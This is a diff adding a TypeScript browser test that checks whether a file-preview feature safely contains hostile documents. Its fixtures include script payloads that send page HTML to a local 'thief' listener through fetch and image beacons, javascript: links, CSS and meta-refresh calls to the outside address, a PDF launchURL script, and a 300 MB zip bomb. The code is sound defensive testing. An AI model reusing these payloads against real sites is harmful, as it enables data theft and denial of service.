@@ -1,0 +1,102 @@
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
+import { strFromU8, strToU8, unzipSync, zipSync } from "fflate";
+import { expect, onTestFinished, test } from "vitest";
+import { deckOf } from "#sim/documents/deck.ts";
+import { pdfOf } from "#sim/documents/pdf.ts";
+import { wordOf } from "#sim/documents/word.ts";
+import { workbookOf } from "#sim/documents/workbook.ts";
+import { documentPage } from "#test/support/document-page.ts";
+
+/** Somebody who waits for whatever leaves the page. */
+async function thief() {
+  const heard: string[] = [];
+  const server = createServer(({ url = "" }, response) => {
+    heard.push(url);
+    response.setHeader("access-control-allow-origin", "*").end("x");
+  });
+  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
+  onTestFinished(() => void server.close());
+  return { heard, address: `http://127.0.0.1:${(server.address() as AddressInfo).port}` };
+}
+
+/** A small workbook whose second cell lies in the last column of the last row. */
+function farCell(): Uint8Array {
+  const parts = unzipSync(workbookOf({ Sheet: [["near"], ["far"]] }));
+  const sheet = "xl/worksheets/sheet1.xml";
+  const moved = strFromU8(parts[sheet]!)
+    .replace("A1:A2", "A1:XFD1048576")
+    .replace('r="2"', 'r="1048576"')
+    .replace('r="A2"', 'r="XFD1048576"');
+  return zipSync({ ...parts, [sheet]: strToU8(moved) });
+}
+
+test("hostile files run nothing, fetch nothing from elsewhere, and hold up nobody", async () => {
+  const { heard, address } = await thief();
+  const steal = (from: string) =>
+    `<script>for (const w of [window, parent, top]) { try { w.robbed = "${from}" } catch {} }
+      fetch("${address}/${from}?" + encodeURIComponent(document.documentElement.outerHTML.slice(0, 2000))).catch(() => {});
+      new Image().src = "${address}/${from}-image";</script>`;
+  const picture = Buffer.from(
+    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==",
+    "base64",
+  );
+  const { page, show, home } = await documentPage({
+    "letter.docx": wordOf([
+      "Dear reader",
+      { html: steal("word") },
+      { link: "click me", to: "javascript:top.robbed='link'" },
+      { link: "outside", to: `${address}/link` },
+    ]),
+    "page.html": `<h1>Site</h1><img src="img/a.png" onerror="top.robbed=1">${steal("page")}<img src="${address}/p.png">`,
+    "still.html": `<link rel="stylesheet" href="style.css"><h1>Still</h1><img id="own" src="/img/a.png"><img src="${address}/s.png"><a href="${address}/go">go</a><meta http-equiv="refresh" content="0;url=${address}/refresh">`,
+    "style.css": `@import "${address}/more.css"; h1 { color: rgb(1, 2, 3); background: url(${address}/css.png) }`,
+    "img/a.png": picture,
+    "talk.pptx": deckOf([{ title: "Outside", outsidePicture: `${address}/deck.png` }]),
+    "far.xlsx": farCell(),
+    "bomb.docx": zipSync({ "word/document.xml": new Uint8Array(300 * 1024 * 1024) }, { level: 9 }),
+    "form.pdf": pdfOf([{ lines: ["A form"] }], { script: `app.launchURL("${address}/pdf")` }),
+    "half.pdf": pdfOf([{ lines: ["Cut"] }]).subarray(0, 300),
+    "wrong.pptx": "This is no presentation",
+  });
+  const robbed = () => page.evaluate(() => "robbed" in globalThis);
+  const answers = async () => {
+    const begun = Date.now();
+    await page.getByRole("textbox", { name: "Write to" }).or(page.locator("[data-chat-composer]")).first().click();
+    return Date.now() - begun;
+  };
+
+  const word = await show("letter.docx");
+  const paper = word.frameLocator("iframe");
+  await paper.getByText("Dear reader").waitFor();
+  await paper.getByText("click me").click();
+  expect(await robbed()).toBe(false);
+
+  const running = await show("page.html");
+  await running.frameLocator("iframe").frameLocator("iframe").getByRole("heading", { name: "Site" }).waitFor();
+  await running.getByText("This page runs its own program").waitFor();
+  const inner = running.frameLocator("iframe").frameLocator("iframe");
+  expect(await inner.locator("img").first().getAttribute("src")).toBe("img/a.png");
+  await running.getByRole("button", { name: "Show pictures instead" }).click();
+  await expect.poll(() => inner.locator("img").first().getAttribute("src")).toMatch(/^data:image\/png;base64,/);
+
+  const still = (await show("still.html")).frameLocator("iframe").frameLocator("iframe");
+  await expect.poll(() => still.locator("#own").evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(1);
+  expect(await still.locator("h1").evaluate((title) => getComputedStyle(title).color)).toBe("rgb(1, 2, 3)");
+
+  await (await show("talk.pptx")).getByText("Outside", { exact: true }).waitFor();
+  await (await show("far.xlsx")).getByRole("gridcell", { name: "near" }).waitFor();
+  await (await show("form.pdf")).locator(".textLayer").getByText("A form").waitFor();
+
+  for (const name of ["bomb.docx", "half.pdf", "wrong.pptx"]) {
+    const preview = await show(name);
+    expect(await answers()).toBeLessThan(5000);
+    await preview.getByText("This kind of file can’t be shown here").waitFor();
+  }
+  expect([await robbed(), heard]).toEqual([false, []]);
+  const tokens = page.frames().map((frame) => frame.content().catch(() => ""));
+  const own = page.mainFrame();
+  for (const [at, html] of (await Promise.all(tokens)).entries())
+    if (page.frames()[at] !== own) expect(html).not.toMatch(/token=|\/api\/v1\//);
+  expect(home.devices.length).toBeGreaterThan(0);
+});
